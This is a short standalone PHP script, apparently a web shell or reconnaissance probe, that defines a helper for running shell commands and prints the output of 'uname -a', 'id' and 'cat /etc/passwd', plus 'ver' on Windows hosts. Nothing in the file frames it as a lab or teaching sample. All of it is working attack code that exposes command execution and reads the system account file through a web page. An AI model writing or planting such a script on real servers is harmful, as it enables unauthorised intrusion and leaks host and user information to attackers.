<?php
function run($c) {
    if (function_exists('shell_exec')) {
        return shell_exec($c);
    }
    $o = array();
    exec($c, $o);
    return implode("\n", $o);
}
echo '<pre>';
echo run('uname -a');
echo run('id');
echo run('cat /etc/passwd');
if (stripos(PHP_OS, 'WIN') === 0) {
    echo run('cmd.exe /c ver');
}
echo '</pre>';
